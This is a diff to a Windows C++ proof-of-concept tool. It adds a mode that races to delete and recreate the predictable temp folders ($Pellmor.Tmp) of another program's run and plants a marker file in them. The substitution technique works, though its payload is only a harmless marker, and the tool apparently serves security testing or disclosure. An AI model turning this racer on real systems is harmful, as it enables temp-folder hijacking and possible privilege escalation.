@@ -14,6 +14,14 @@
 // Usage: swapper.exe --once FILE PAYLOAD REPORT
 //   The same three ways, once each in turn until one works, against FILE: shows
 //   that the attack works on a file nobody holds.
+// Usage: swapper.exe --folder TEMPDIR STOPFILE REPORT
+//   The folder substitution: until STOPFILE exists, tries as fast as it can to
+//   delete the working folder a run makes in TEMPDIR (a fresh folder is empty,
+//   and the user may delete an empty folder of the temp folder whatever its
+//   DACL) and, when that works, makes its own of that name with its marker
+//   racer.txt in it. REPORT gets "seen N replaced R" (N: names found made, R:
+//   replaced). --folder-once FOLDER REPORT does the same once to FOLDER, which
+//   nobody holds: shows that it works.
 #include <windows.h>
 
 #include <cstdio>
@@ -85,10 +93,67 @@ bool LoadPayload(const char* path) {
   return true;
 }
 
+// Deletes the folder and makes its own of that name with its marker in it.
+bool Substitute(const char* folder) {
+  if (!RemoveDirectoryA(folder) || !CreateDirectoryA(folder, nullptr)) return false;
+  char marker[MAX_PATH + 16];
+  std::snprintf(marker, sizeof marker, "%s\\racer.txt", folder);
+  std::snprintf(g_payload, sizeof g_payload, "the racer's own");
+  g_payload_size = static_cast<DWORD>(std::strlen(g_payload));
+  return WriteNew(marker, CREATE_NEW);
+}
+
+void ReportFolders(const char* path, long seen, long replaced) {
+  FILE* out = std::fopen(path, "wb");
+  if (!out) return;
+  std::fprintf(out, "seen %ld replaced %ld\n", seen, replaced);
+  std::fclose(out);
+}
+
+// The names a run takes first are known in advance: the racer tries, as fast as
+// it can, to delete each of them ($Pellmor.Tmp, $Pellmor-2.Tmp), which fails
+// until a run has made it and succeeds in the moment before the run holds it.
+// A name is attacked until that works or the folder is seen held (deleting it
+// fails for its sharing, or for the protection of an elevated run's DACL).
+int RaceForFolders(const char* temp, const char* stop, const char* report) {
+  constexpr int kNames = 2;
+  char names[kNames][MAX_PATH];
+  std::snprintf(names[0], MAX_PATH, "%s\\$Pellmor.Tmp", temp);
+  std::snprintf(names[1], MAX_PATH, "%s\\$Pellmor-2.Tmp", temp);
+  bool settled[kNames] = {};
+  long seen = 0, replaced = 0;
+  for (long round = 0; !(round % 256 == 0 && Exists(stop)); ++round) {
+    for (int i = 0; i < kNames; ++i) {
+      if (settled[i]) continue;
+      if (RemoveDirectoryA(names[i])) {
+        ++seen;
+        settled[i] = true;
+        if (CreateDirectoryA(names[i], nullptr)) {
+          char marker[MAX_PATH + 16];
+          std::snprintf(marker, sizeof marker, "%s\\racer.txt", names[i]);
+          std::snprintf(g_payload, sizeof g_payload, "the racer's own");
+          g_payload_size = static_cast<DWORD>(std::strlen(g_payload));
+          if (WriteNew(marker, CREATE_NEW)) ++replaced;
+        }
+      } else if (GetLastError() != ERROR_FILE_NOT_FOUND && GetLastError() != ERROR_PATH_NOT_FOUND) {
+        ++seen;  // there, and held
+        settled[i] = true;
+      }
+    }
+  }
+  ReportFolders(report, seen, replaced);
+  return 0;
+}
+
 }  // namespace
 
 int main(int argc, char** argv) {
   Tally tally{};
+  if (argc == 5 && !std::strcmp(argv[1], "--folder")) return RaceForFolders(argv[2], argv[3], argv[4]);
+  if (argc == 4 && !std::strcmp(argv[1], "--folder-once")) {
+    ReportFolders(argv[3], 1, Substitute(argv[2]) ? 1 : 0);
+    return 0;
+  }
   if (argc == 5 && !std::strcmp(argv[1], "--once")) {
     if (!LoadPayload(argv[3])) return 2;
     Attack(argv[2], &tally);
